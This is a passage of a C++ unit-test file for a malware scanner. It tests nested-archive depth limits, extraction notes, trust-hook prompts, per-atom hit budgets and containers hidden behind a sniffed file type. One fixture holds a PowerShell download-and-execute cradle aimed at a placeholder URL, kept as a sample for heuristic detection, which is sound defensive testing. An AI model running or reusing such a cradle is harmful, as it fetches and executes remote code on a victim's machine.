  // itself resembles, in a different letter case to involve nocase. Only the unbroken repetition
  // of a rule's complete string is expected to reach the budget, and even then the marker after it
  // must be found.
  const std::vector<Case> cases = {
      {"indented script, marker", indented + "evilmarker", "marker", false},
      {"indented script, own string", indented + "    INVOKE-thing()", "indented", false},
      {"zero padding, marker", zeros + "evilmarker", "marker", false},
      {"zero padding, own string", zeros + "ABCD", "zeroed", false},
      {"repeated atom of another rule, marker", hits + "evilmarker", "marker", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const FileReport r = scanner.scan_bytes(view(c.data), "f", Attestation::Unattested);
    EXPECT_EQ(r.detection.verdict, Verdict::Suspicious);
    EXPECT_EQ(r.detection.name, c.fires);
    EXPECT_EQ(r.notes, c.note ? std::vector<std::string>{budget_note} : std::vector<std::string>{});
  }
}

// The node paths and depths of nested5.zip (see tests/fixtures/scan/make.sh).
TEST(ScanPipeline, NestedZipsStopAtTheDepthLimit) {
  auto t = build(MARKER_RULE);
  Scanner scanner(*t->db);
  const std::string data = fixture_bytes("nested5.zip");
  const FileReport r = scanner.scan_bytes(view(data), "nested5.zip", Attestation::Unattested);

  // The pointers refer to nodes inside r, which is const and outlives them, so they stay valid.
  // The walk also asserts a single child per level, since a second one would mean that an archive
  // yielded something the path list does not cover.
  std::vector<const FileReport*> chain{&r};
  while (!chain.back()->children.empty()) {
    ASSERT_EQ(chain.back()->children.size(), 1u);
    chain.push_back(&chain.back()->children[0]);
  }
  // The outermost file is depth 0, so a limit of 4 gives five nodes. The node at depth 4 is
  // reported and recognised as a ZIP, but not opened.
  ASSERT_EQ(chain.size(), 5u);
  const std::vector<std::string> paths = {
      "nested5.zip", "nested5.zip::z1.zip", "nested5.zip::z1.zip::z2.zip",
      "nested5.zip::z1.zip::z2.zip::z3.zip", "nested5.zip::z1.zip::z2.zip::z3.zip::z4.zip"};
  for (std::size_t d = 0; d < chain.size(); ++d) {
    SCOPED_TRACE(d);
    EXPECT_EQ(chain[d]->path, paths[d]);
    EXPECT_EQ(chain[d]->file_type, FileType::Zip);
  }
  // The depth note belongs to the archive that was left unopened, and the ones above it stay
  // without notes.
  for (std::size_t d = 0; d < 4; ++d) {
    EXPECT_TRUE(chain[d]->notes.empty());
    EXPECT_EQ(chain[d]->detection.verdict, Verdict::Clean);
  }
  const FileReport& deepest = *chain[4];
  EXPECT_EQ(deepest.notes,
            std::vector<std::string>{"nesting depth 4 reached; contents of this archive were not "
                                     "scanned"});
  // Its own bytes (the stored payload) are still matched.
  EXPECT_EQ(deepest.detection.verdict, Verdict::Infected);
  // Only the innermost node is INFECTED, so this shows that the worst verdict is gathered through
  // all levels of the tree.
  EXPECT_EQ(r.worst_verdict(), Verdict::Infected);

  // One more level lets z4.zip be opened, so its note goes away and the payload becomes a node of
  // its own with a longer path.
  scanner.limits.max_depth = 5;
  const FileReport deeper = scanner.scan_bytes(view(data), "nested5.zip", Attestation::Unattested);
  const FileReport* z4 = &deeper;
  // at() throws if a level has no child, which makes a missing node a test failure instead of an
  // invalid access.
  for (int d = 0; d < 4; ++d) z4 = &z4->children.at(0);
  EXPECT_TRUE(z4->notes.empty());
  ASSERT_EQ(z4->children.size(), 1u);
  EXPECT_EQ(z4->children[0].path, "nested5.zip::z1.zip::z2.zip::z3.zip::z4.zip::payload.txt");
  EXPECT_EQ(z4->children[0].detection.verdict, Verdict::Infected);

  // With archives off, staying closed is what the caller asked for, so unlike the depth limit it
  // leaves no note.
  scanner.archives = false;
  const FileReport closed = scanner.scan_bytes(view(data), "nested5.zip", Attestation::Unattested);
  EXPECT_TRUE(closed.children.empty());
  EXPECT_TRUE(closed.notes.empty());
}

// The outer and the inner archive each hold one member over 1000 bytes, under different names, so
// a note attached to the wrong node would be visible. A skipped member gets a note but no child
// node, which leaves inner.zip as the only child.
TEST(ScanPipeline, ExtractionNotesStayWithTheirOwnArchive) {
  auto t = build(MARKER_RULE);
  Scanner scanner(*t->db);
  scanner.limits.max_member_size = 1000;
  const std::string data = fixture_bytes("notes.zip");
  const FileReport r = scanner.scan_bytes(view(data), "notes.zip", Attestation::Unattested);
  EXPECT_EQ(r.notes, std::vector<std::string>{
                         "zip: member 'pad.bin' exceeds the per-member size limit; skipped"});
  ASSERT_EQ(r.children.size(), 1u);
  EXPECT_EQ(r.children[0].path, "notes.zip::inner.zip");
  EXPECT_EQ(r.children[0].notes,
            std::vector<std::string>{
                "zip: member 'pad2.bin' exceeds the per-member size limit; skipped"});
}

// An oversized gzip stream is cut at the limit and still scanned, whereas a ZIP member over it is
// skipped. The 3000 bytes are cut to 1000 and the window then covers 500 of those, so the child
// has two notes, and the truncation note must follow the window note. The compressed file itself
// fits the window and gets only the note on its extraction.
TEST(ScanPipeline, TruncatedMemberNoteComesLast) {
  auto t = build(MARKER_RULE);
  Scanner scanner(*t->db);
  scanner.limits.max_member_size = 1000;
  scanner.scan_window = 500;
  const std::string data = gzip_of(std::string(3000, 'x'));
  const FileReport r = scanner.scan_bytes(view(data), "big.gz", Attestation::Unattested);
  EXPECT_EQ(r.file_type, FileType::Gzip);
  EXPECT_EQ(r.notes, std::vector<std::string>{
                         "gzip: output truncated at the size limit; scan of this member is "
                         "partial"});
  ASSERT_EQ(r.children.size(), 1u);
  EXPECT_EQ(r.children[0].path, "big.gz::<gzip>");
  EXPECT_EQ(r.children[0].notes,
            (std::vector<std::string>{
                "content scan limited to the first 500 of 1000 bytes",
                "this member was truncated during extraction; a clean result here is not "
                "conclusive"}));
}

// Low confidence makes a hit SUSPICIOUS, which is the verdict that leads to a question for the
// trust hook.
constexpr std::string_view BAD_MEMBER_RULE = R"(
rule Test.BadMember {
  meta:
    confidence = low
  strings:
    $a = "KAVEX-BAD-MEMBER-MARKER"
  condition:
    $a
})";

TEST(ScanPipeline, HookIsAskedOncePerSuspiciousNodeOnly) {
  auto t = build(BAD_MEMBER_RULE);
  const std::string zip = fixture_bytes("one-bad.zip");
  // Scores 65: execution and download categories, then download-and-execute.
  const std::string cradle =
      "#!/usr/bin/env pwsh\nIEX (New-Object Net.WebClient).DownloadString('http://x/y')\n";
  struct Case {
    std::string_view name;
    std::string data;
    std::string path;
    bool heuristics;
    std::vector<std::string> asked;
  };
  // The question carries the full path of the node, so for the archive only bad.txt is named, and
  // neither the archive nor its other member. The second and third cases scan the same script and
  // differ only in the heuristics, which shows that the score alone can prompt the question.
  const std::vector<Case> cases = {
      {"rule hit on a member", zip, "one-bad.zip", true, {"one-bad.zip::bad.txt"}},
      {"heuristic score of 60 or more", cradle, "c.ps1", true, {"c.ps1"}},
      {"no rule hit and no heuristics", cradle, "c.ps1", false, {}},
      {"clean text", "just some words\n", "a.txt", true, {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // The vector is new for each case and is declared before the scanner whose hook refers to it.
    std::vector<std::string> asked;
    Scanner s = Scanner(*t->db).with_trust_hook(
        std::make_unique<RecordingHook>(asked, Attestation::Unattested));
    s.heuristics = c.heuristics;
    const FileReport r = s.scan_bytes(view(c.data), c.path, Attestation::Unattested);
    EXPECT_EQ(asked, c.asked);
    // The hook answers Unattested, which leaves the verdict as it was. SUSPICIOUS is therefore
    // expected in exactly the cases where a question was asked.
    EXPECT_EQ(r.worst_verdict(), c.asked.empty() ? Verdict::Clean : Verdict::Suspicious);
  }
}

// A trusted answer turns the hit on bad.txt into CLEAN with Authority::KnownGood, the same
// authority a known-good hash gives. The hit is not dropped, though: suspected_false_positive
// records it, so findings() still lists the node.
TEST(ScanPipeline, HookAnswerAttestsTheNode) {
  auto t = build(BAD_MEMBER_RULE);
  std::vector<std::string> asked;
  Scanner scanner = Scanner(*t->db).with_trust_hook(
      std::make_unique<RecordingHook>(asked, Attestation::TrustedSignature));
  const std::string zip = fixture_bytes("one-bad.zip");
  const FileReport r = scanner.scan_bytes(view(zip), "one-bad.zip", Attestation::Unattested);
  ASSERT_EQ(r.children.size(), 2u);
  const FileReport& bad = r.children[1];
  EXPECT_EQ(bad.detection.verdict, Verdict::Clean);
  EXPECT_EQ(bad.detection.authority, Authority::KnownGood);
  EXPECT_TRUE(bad.detection.suspected_false_positive);
  // A suspected false positive is listed although the whole tree is CLEAN.
  EXPECT_EQ(r.worst_verdict(), Verdict::Clean);
  const auto found = r.findings();
  ASSERT_EQ(found.size(), 1u);
  EXPECT_EQ(found[0].path, "one-bad.zip::bad.txt");
  // Comparing addresses shows that a finding refers to the detection inside the tree and does not
  // copy it, so findings must not be used after their report is gone.
  EXPECT_EQ(&found[0].detection, &bad.detection);
}

// The archive's own verdict covers only its own bytes and stays CLEAN. What its members contain is
// seen through worst_verdict() and findings(), so a caller that reads only the root's detection
// would miss the infected member.
TEST(ScanPipeline, WorstVerdictAndFindingsOfAnArchive) {
  auto t = build(R"(
rule Test.BadMember {
  meta:
    confidence = high
  strings:
    $a = "KAVEX-BAD-MEMBER-MARKER"
  condition:
    $a
})");
  Scanner scanner(*t->db);
  const std::string zip = fixture_bytes("one-bad.zip");
  const FileReport r = scanner.scan_bytes(view(zip), "one-bad.zip", Attestation::Unattested);
  EXPECT_EQ(r.detection.verdict, Verdict::Clean);
  ASSERT_EQ(r.children.size(), 2u);
  EXPECT_EQ(r.children[0].path, "one-bad.zip::clean.txt");
  EXPECT_EQ(r.children[0].detection.verdict, Verdict::Clean);
  EXPECT_EQ(r.children[1].detection.verdict, Verdict::Infected);
  EXPECT_EQ(r.worst_verdict(), Verdict::Infected);
  const auto found = r.findings();
  ASSERT_EQ(found.size(), 1u);
  EXPECT_EQ(found[0].path, "one-bad.zip::bad.txt");
  EXPECT_EQ(found[0].detection.name, "Test.BadMember");

  const FileReport clean = scanner.scan_bytes(view("plain"), "p", Attestation::Unattested);
  EXPECT_TRUE(clean.findings().empty());
}

// Each Scanner keeps the database it was built with; two of them side by side answer from
// their own databases, whatever order they scan in.
TEST(ScanPipeline, EachScannerAnswersFromItsOwnDatabase) {
  // The data contains both marks, so each scanner would find the other's string if it matched
  // against the wrong database. In the second round the first scanner runs again after the other
  // one, which would expose scan state left over from a different database.
  auto first = build(R"(rule First { strings: $a = "FIRSTMARK" condition: $a })");
  auto second = build(R"(rule Second { strings: $a = "SECONDMARK" condition: $a })");
  Scanner one(*first->db);
  Scanner two(*second->db);
  const std::string data = "FIRSTMARK SECONDMARK";
  for (int round = 0; round < 2; ++round) {
    EXPECT_EQ(one.scan_bytes(view(data), "f", Attestation::Unattested).detection.name, "First");
    EXPECT_EQ(two.scan_bytes(view(data), "f", Attestation::Unattested).detection.name, "Second");
  }
}

// The automaton is scanned plainly until the scan has read enough content to repay the
// dense scanner, then through it. Both must record the same hits in the same order, also
// when atoms reach their share of hits in the middle of a window the dense scanner cuts
// into lanes; a wrong order would change which hits a budget keeps.
TEST(ScanPipeline, DenseScannerRecordsWhatThePlainScanRecorded) {
  auto t = build(R"(
rule a { strings: $a = "HITHITAB" $b = "ITHIT1BA" $c = "TAB1HITH" condition: any of them }
rule b { strings: $a = "BAHITHIT" $b = "1HITAB1H" condition: $a or $b })");
  // 64 KiB of the strings and single letters of their alphabet, so atoms overlap and end
  // at the same offsets often.
  const std::string_view tokens[] = {
      "HITHITAB", "ITHIT1BA", "TAB1HITH", "BAHITHIT", "1HITAB1H", "H", "I", "T", "A", "B", "1"};
  std::string data;
  // A fixed seed gives the same data on every run, so a mismatch can be reproduced.
  std::uint32_t seed = 7;
  while (data.size() < 64 * 1024) {
    // Unsigned arithmetic wraps at 32 bits by definition, and this linear congruential generator
    // relies on that.
    seed = seed * 1'103'515'245u + 12'345u;
    // The upper bits pick the token, because the low bits of such a generator repeat with short
    // periods.
    data += tokens[(seed >> 16) % std::size(tokens)];
  }
  // The last token can overshoot 64 KiB by up to 7 bytes, so the thresholds below are worked out
  // from the real size.
  const std::uint64_t n = data.size();
  struct Case {
    std::string_view name;
    std::uint64_t budget;
    std::uint64_t scanned_before;  // content the plain automaton has scanned already
    bool dense;
  };
  // The choice depends on the bytes scanned before plus the current window. A previous total of
  // the threshold minus n, minus 1, ends one byte short and stays plain, while the threshold minus
  // n reaches it exactly and goes dense. The budget of 37 is small enough for atoms to reach their
  // share in the middle of the data, once for each scanner.
  const std::vector<Case> cases = {
      {"first window", 100'000, 0, false},
      {"one byte short of the threshold", 100'000, detail::DENSE_SCANNER_AFTER_BYTES - n - 1,
       false},
      {"window reaches the threshold", 100'000, detail::DENSE_SCANNER_AFTER_BYTES - n, true},
      {"atoms reach their share, plain", 37, 0, false},
      {"atoms reach their share, dense", 37, detail::DENSE_SCANNER_AFTER_BYTES, true},
  };
  detail::Scratch reference;
  reference.prepare(*t->db);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // The reference object is reused, so both fields are reset to make each of its passes a plain
    // one. The assertion after the pass confirms that it was.
    reference.automaton.reset();
    reference.plain_scanned = 0;
    const bool expected_budget = detail::automaton_pass(reference, view(data), c.budget);
    ASSERT_FALSE(reference.automaton.has_value());
    // A copy, because the next case runs another pass over the same object.
    const std::vector<sigvm::Hit> expected = reference.hits.hits;
    // Guards against comparing two empty or nearly empty lists: at least 37 hits are required
    // under the small budget and at least 100 otherwise.
    ASSERT_GE(expected.size(), std::min<std::uint64_t>(c.budget, 100));

    detail::Scratch s;
    s.prepare(*t->db);
    s.plain_scanned = c.scanned_before;
    EXPECT_EQ(detail::automaton_pass(s, view(data), c.budget), expected_budget);
    EXPECT_EQ(s.automaton.has_value(), c.dense);
    if (s.automaton) {
      EXPECT_TRUE(s.automaton->accelerated());
    }
    // The counter adds up only what the plain automaton has read, so a pass through the dense
    // scanner leaves it unchanged.
    EXPECT_EQ(s.plain_scanned, c.scanned_before + (c.dense ? 0 : n));
    // Vector equality compares element by element, so the order of the hits is checked along with
    // their content.
    EXPECT_TRUE(s.hits.hits == expected);
  }
}

// Sets the count field of a section-table entry, as a damaged or hostile image may have it.
void set_section_count(Bytes& image, db::SectionKind kind, std::uint64_t count) {
  // The number of sections is read from byte 12 of the header. An image too short to contain it
  // counts as having none and is left unchanged.
  const std::uint32_t sections = read_u32(image, 12).value_or(0);
  for (std::uint32_t i = 0; i < sections; ++i) {
    // The table follows the header directly. Widening i first makes the multiplication 64 bits
    // wide.
    const std::uint64_t at = db::HEADER_SIZE + std::uint64_t{i} * db::SECTION_ENTRY_SIZE;
    // An entry starts with its kind. Each entry of the wanted kind is changed, and if there is
    // none the image silently stays as it was.
    if (read_u32(image, at) != db::kind_number(kind)) continue;
    // The count occupies 8 bytes from offset 24 of the entry, lowest byte first. For 1 << 62 the
    // last byte becomes 0x40 and the others 0.
    for (int b = 0; b < 8; ++b) image[at + 24 + b] = static_cast<std::uint8_t>(count >> (8 * b));
  }
}

// The rule needs one string from the automaton and one from the side list, so the scan has to use
// both sections whose counts are inflated. It must neither reserve memory for the claimed number
// of records nor step through all of them, and must still find the rule from the records that
// exist.
TEST(ScanPipeline, HostileCountFieldsNeitherSizeMemoryNorLoopForever) {
  auto out = compile::compile_source(
      R"(rule r { strings: $a = "MARKERXY" $s = "qz" condition: $a and $s })", 0);
  ASSERT_TRUE(out.has_value());
  Bytes image = std::move(out->bytes);
  set_section_count(image, db::SectionKind::Patterns, 0xFFFF'FFFFull);
  set_section_count(image, db::SectionKind::SideList, std::uint64_t{1} << 62);
  auto parsed = db::Database::parse(image);
  // The parser accepts such counts, so the code that reads the sections during a scan has to bound
  // them by itself.
  ASSERT_TRUE(parsed.has_value());
  Scanner scanner(*parsed);
  const std::string data = "MARKERXY qz";
  EXPECT_EQ(scanner.scan_bytes(view(data), "f", Attestation::Unattested).detection.name, "r");
}

// on_atom_hit over hand-made sections: atom 0 -> pattern 0 (atom length 4), atom 1 ->
// pattern 7 (no record), atom 2 -> pattern 1 (atom length 4; beyond the bits below).
struct AtomSections {
  Bytes atom_patterns;
  Bytes patterns;
  AtomSections() {
    // The position in this list is the atom id and the value is its pattern, so only ids 0 to 2
    // exist.
    for (std::uint32_t p : {0u, 7u, 1u}) put_u32(atom_patterns, p);
    // Only patterns 0 and 1 get a record, which leaves atom 1 pointing at a pattern that has none.
    for (int rec = 0; rec < 2; ++rec) {
      Bytes r(db::PATTERN_RECORD_SIZE, 0);
      r[16] = 4;  // atom_len
      put_bytes(patterns, r);
    }
  }
};

TEST(OnAtomHit, RecordsAndIgnoresHits) {
  const AtomSections s;
  struct Case {
    std::string_view name;
    std::uint64_t end;
    std::uint32_t atom;
    std::uint32_t state_patterns;  // patterns the match state is sized for
    bool recorded;
    bool bit;
  };
  // A hit is stored by where its atom starts: end 10 with length 4 gives 6, and end 4 gives 0. End
  // 3 would fall below zero in unsigned arithmetic, so it must be ignored. The same goes for an
  // atom id or a pattern that lies outside its section. In the last case the hit state is sized
  // for 0 patterns, so the hit is listed while no bit is set for it.
  const std::vector<Case> cases = {
      {"recorded at end - atom_len", 10, 0, 2, true, true},
      {"atom starting at offset 0", 4, 0, 2, true, true},
      {"end before the atom length", 3, 0, 2, false, false},
      {"atom id beyond the section", 10, 3, 2, false, false},
      {"pattern without a record", 10, 1, 2, false, false},
      {"pattern beyond the bits is still recorded", 10, 2, 0, true, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    sigvm::HitState hits;
    hits.reset(c.state_patterns);
    detail::AtomHitCounts counts;
    ContentScan state{s.atom_patterns, s.patterns, 100, hits, counts};
    // The return value tells the automaton to go on, so it is true for ignored hits as well: one
    // bad id must not end the pass.
    EXPECT_TRUE(on_atom_hit(state, c.end, c.atom));
    EXPECT_EQ(state.hit_count, c.recorded ? 1u : 0u);
    ASSERT_EQ(hits.hits.size(), c.recorded ? 1u : 0u);
    if (c.recorded) {
      EXPECT_EQ(hits.hits[0].pattern, c.atom == 2 ? 1u : 0u);
      EXPECT_EQ(hits.hits[0].atom_start, c.end - 4);
    }
    EXPECT_EQ(hits.has_bit(0) || hits.has_bit(1), c.bit);
    EXPECT_FALSE(state.budget_reached);
  }
}

// One atom past its share of hits stops recording, and only that atom: the pass goes on
// and the other atoms' hits are still recorded, so a repeated atom blinds nothing else.
TEST(OnAtomHit, AnAtomPastItsShareIsMutedWhileOthersGoOn) {
  const AtomSections s;
  // A budget of 0 still grants one hit, so the expected share is max(budget, 1). With a budget of
  // 3, the ten calls for atom 0 leave 3 hits, and the one for atom 2 then makes 4.
  for (const std::uint64_t budget : {0u, 1u, 3u}) {
    SCOPED_TRACE(budget);
    sigvm::HitState hits;
    hits.reset(2);
    detail::AtomHitCounts counts;
    ContentScan state{s.atom_patterns, s.patterns, budget, hits, counts};
    for (std::uint64_t call = 0; call < 10; ++call) {
      EXPECT_TRUE(on_atom_hit(state, 10 + call, 0));
    }
    const std::uint64_t share = std::max<std::uint64_t>(budget, 1);
    EXPECT_EQ(hits.hits.size(), share);
    EXPECT_TRUE(state.budget_reached);
    // Atom 2 belongs to pattern 1, so the last hit recorded shows that the other atom was not
    // muted.
    EXPECT_TRUE(on_atom_hit(state, 100, 2));
    ASSERT_EQ(hits.hits.size(), share + 1);
    EXPECT_EQ(hits.hits.back().pattern, 1u);
  }
}

// Past ATOM_HIT_TOTAL_SHARES shares per node, an atom records its first hit only.
TEST(OnAtomHit, NodeTotalKeepsEachAtomsFirstHit) {
  const AtomSections s;
  sigvm::HitState hits;
  hits.reset(2);
  detail::AtomHitCounts counts;
  constexpr std::uint64_t budget = 2;
  ContentScan state{s.atom_patterns, s.patterns, budget, hits, counts};
  // Presetting the counter puts the node at its total without recording that many hits first.
  state.hit_count = budget * detail::ATOM_HIT_TOTAL_SHARES;
  for (std::uint64_t call = 0; call < 5; ++call) {
    EXPECT_TRUE(on_atom_hit(state, 10 + call, 2));
  }
  // The atom's own share would allow 2 hits, so keeping just 1 of the 5 shows that the node's
  // total applies here and not the share.
  EXPECT_EQ(hits.hits.size(), 1u);
  EXPECT_TRUE(state.budget_reached);
}

// An archive that yields a note per entry kept every note on its node; a report that
// repeats them per finding then grew without bound.
TEST(ScanPipeline, OneNodeKeptEveryNoteOfItsArchive) {
  auto t = build(MARKER_RULE);
  Scanner scanner(*t->db);
  std::vector<kavex::testing::HandZipEntry> entries;
  // An entry with method 99 cannot be unpacked, so each one leads to one note and no child.
  // Numbering the names makes it possible to tell which notes were kept.
  for (int i = 0; i < 150; ++i) entries.push_back({"u" + std::to_string(i), "", 99, {}, {}, true});
  const std::string data = kavex::testing::hand_zip(entries);
  const FileReport r = scanner.scan_bytes(view(data), "u.zip", Attestation::Unattested);
  // The first 100 of the 150 notes are kept and one closing line counts the other 50, so the list
  // is one longer than the limit. The size is asserted first because the checks after it index
  // into the list.
  ASSERT_EQ(r.notes.size(), MAX_NODE_NOTES + 1);
  EXPECT_EQ(r.notes.front(), "zip: member 'u0' uses unsupported method 99; skipped");
  EXPECT_EQ(r.notes[MAX_NODE_NOTES - 1], "zip: member 'u99' uses unsupported method 99; skipped");
  EXPECT_EQ(r.notes.back(), "50 further notes not shown");
  EXPECT_EQ(r.notes_omitted, 50u);

  // Exactly MAX_NODE_NOTES notes are all kept, with no closing note.
  entries.resize(MAX_NODE_NOTES);
  const std::string exact = kavex::testing::hand_zip(entries);
  const FileReport e = scanner.scan_bytes(view(exact), "e.zip", Attestation::Unattested);
  EXPECT_EQ(e.notes.size(), MAX_NODE_NOTES);
  EXPECT_EQ(e.notes_omitted, 0u);
}

// A tar header block for `name` and `size` data bytes, without the "ustar" magic, its
// checksum right.
std::string v7_tar_of(const std::string& name, const std::string& content) {
  // The name is written from offset 0 and must fit the header's 100-byte name field, since a
  // longer one would run into the fields behind it.
  std::string h(512, '\0');
  h.replace(0, name.size(), name);
  char size[16];
  // Tar stores numbers as octal text, so 100 bytes become 00000000144. The 11 digits exactly fill
  // the range replaced on the next line, and the zero byte already behind them ends the field.
  std::snprintf(size, sizeof size, "%011zo", content.size());
  h.replace(124, 11, size);
  h[156] = '0';
  // The checksum is defined over the header with its own 8-byte field read as spaces, so they must
  // be in place before the sum is taken.
  h.replace(148, 8, std::string(8, ' '));
  unsigned sum = 0;
  // The bytes are added as unsigned values. With a signed char, a byte of 0x80 or more would lower
  // the sum.
  for (const char c : h) sum += static_cast<unsigned char>(c);
  char field[32];
  // 512 bytes of at most 255 add up to 130560, which is 377000 in octal, so six digits are enough.
  // A zero byte follows them, and the last of the eight spaces stays.
  std::snprintf(field, sizeof field, "%06o", sum);
  h.replace(148, 6, field);
  h[154] = '\0';
  std::string tar = h + content;
  // Content is padded to whole 512-byte blocks, and two zero blocks end the archive. With 40 bytes
  // of content, 552 rounds up to 1024 and the result is 2048 bytes long.
  tar.resize((tar.size() + 511) / 512 * 512 + 1024, '\0');
  return tar;
}

// Members that extracting tools open were never looked at: a ZIP after a gzip, a tar whose
// first name makes it look like a PE image; and compressed data without a decoder gave a
// silent CLEAN.
TEST(ScanPipeline, RegressionContainersTheSniffedTypeHid) {
  auto t = build(MARKER_RULE);
  Scanner scanner(*t->db);
  const std::string payload = "text before KAVEX-NESTED-PAYLOAD-MARKER";

  // The sniffed type is that of the leading gzip stream, yet two children are expected: its output
  // first, then the member of the ZIP behind it.
  const std::string gz_then_zip =
      gzip_of("benign") + kavex::testing::hand_zip({{"evil.txt", payload, 0, {}, {}, true}});
  FileReport r = scanner.scan_bytes(view(gz_then_zip), "x.gz", Attestation::Unattested);
  EXPECT_EQ(r.file_type, FileType::Gzip);
  ASSERT_EQ(r.children.size(), 2u);
  EXPECT_EQ(r.children[1].path, "x.gz::evil.txt");
  EXPECT_EQ(r.children[1].detection.verdict, Verdict::Infected);

  // The name is the first thing in a tar header, so its "MZ" reads as the start of a PE image. The
  // payload is compressed before it goes in, so finding it depends on opening the tar as well as
  // the gzip member inside.
  const std::string mz_tar = v7_tar_of("MZ-looking.txt", gzip_of(payload));
  r = scanner.scan_bytes(view(mz_tar), "x.tar", Attestation::Unattested);
  EXPECT_EQ(r.file_type, FileType::Pe);
  ASSERT_EQ(r.children.size(), 1u);
  EXPECT_EQ(r.children[0].path, "x.tar::MZ-looking.txt");
  EXPECT_EQ(r.worst_verdict(), Verdict::Infected);

  // The literal is split after the first byte because a hex escape takes in every hex digit that
  // follows, and the next character is a 7. The length is given explicitly because the zero bytes
  // would otherwise end the string early.
  const std::string xz = std::string(
                             "\xFD"
                             "7zXZ\0\0\x04\xE6\xD6\xB4\x46",
                             12) +
                         payload;
  r = scanner.scan_bytes(view(xz), "x.xz", Attestation::Unattested);
  EXPECT_EQ(r.notes, std::vector<std::string>{"xz: compressed data in a format that is not "
                                              "opened; its content was not examined"});
  // Without archives nothing is opened, and no archive says so.
  scanner.archives = false;
  EXPECT_TRUE(scanner.scan_bytes(view(xz), "x.xz", Attestation::Unattested).notes.empty());
  EXPECT_TRUE(scanner.scan_bytes(view(mz_tar), "x.tar", Attestation::Unattested).children.empty());
}

}  // namespace
}  // namespace kavex::scan
